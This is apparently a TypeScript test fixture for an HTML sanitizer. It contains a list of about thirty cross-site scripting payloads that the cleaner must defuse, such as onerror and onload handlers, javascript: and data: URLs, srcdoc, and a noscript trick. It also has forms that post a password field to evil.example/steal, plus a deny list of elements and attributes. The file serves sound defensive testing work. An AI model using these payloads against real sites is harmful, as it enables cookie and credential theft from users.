/**
 * Hostile HTML that the cleaner must defuse, shared by its unit test and by the browser test, which
 * shows every case on the notice detail page of a real browser.
 */
export const HOSTILE_HTML: readonly (readonly [name: string, html: string])[] = [
  ['event attribute after a line break', '<p\nonclick="alert(1)">a</p>'],
  ['event attribute after a tab', '<p\tonmouseover="alert(1)">a</p>'],
  ['event attribute after a slash', '<img/onerror=alert(1) src=x>'],
  ['image with onerror', '<img src="x" onerror="alert(document.cookie)">'],
  ['unterminated script', '<p>a</p><script>alert(1)'],
  ['script with blanks in its end tag', '<script>alert(1)</script >'],
  ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['srcdoc on an allowed tag', '<div srcdoc="<script>alert(1)</script>">x</div>'],
  ['object with data url', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['embed', '<embed src="javascript:alert(1)">'],
  ['svg with onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
  ['svg with script link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['form with action', '<form action="https://evil.example/steal"><p>请输入密码</p></form>'],
  ['form controls', '<form action="https://evil.example/steal"><input name="pw"><button formaction="javascript:alert(1)">提交</button></form>'],
  ['encoded script link', '<a href="jav&#x61;script:alert(1)">x</a>'],
  ['script link with a tab inside the scheme', '<a href="java\tscript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data url in a link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data url in an image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['script url in an image', '<img src="javascript:alert(1)">'],
  ['script url in a title', '<p title="javascript:alert(1)">x</p>'],
  ['style that loads a url', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['style that pins content over the page', '<div style="position:fixed;top:0;left:0;width:100%;height:100%">x</div>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base href', '<base href="https://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['style element', '<style>body{display:none}</style><p>x</p>'],
  ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ['noscript trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['class and id reaching the app', '<div class="van-overlay" id="app">x</div>'],
  ['data attributes', '<div data-v-app="1">x</div>'],
]

/** Elements that never survive cleaning. */
export const FORBIDDEN_SELECTOR =
  'script, iframe, frame, object, embed, svg, math, form, input, button, textarea, select, meta, base, link, style, template, noscript'

/** Attribute names that never survive cleaning (besides every on… attribute and data-…). */
export const FORBIDDEN_ATTRIBUTES = ['srcdoc', 'action', 'formaction', 'xlink:href', 'class', 'id']

/** The reasons an element's attribute is unsafe, empty when it is fine. */
export function unsafeAttribute(name: string, value: string): string | null {
  if (name.startsWith('on')) return 'event attribute'
  if (name.startsWith('data-')) return 'data attribute'
  if (FORBIDDEN_ATTRIBUTES.includes(name)) return 'forbidden attribute'
  if (/^(javascript|vbscript|data):/i.test(value.replace(/[\s\u0000-\u001f]/g, ''))) return 'script or data url'
  if (name === 'style' && /url\(|position\s*:\s*fixed/i.test(value)) return 'unsafe style'
  return null
}
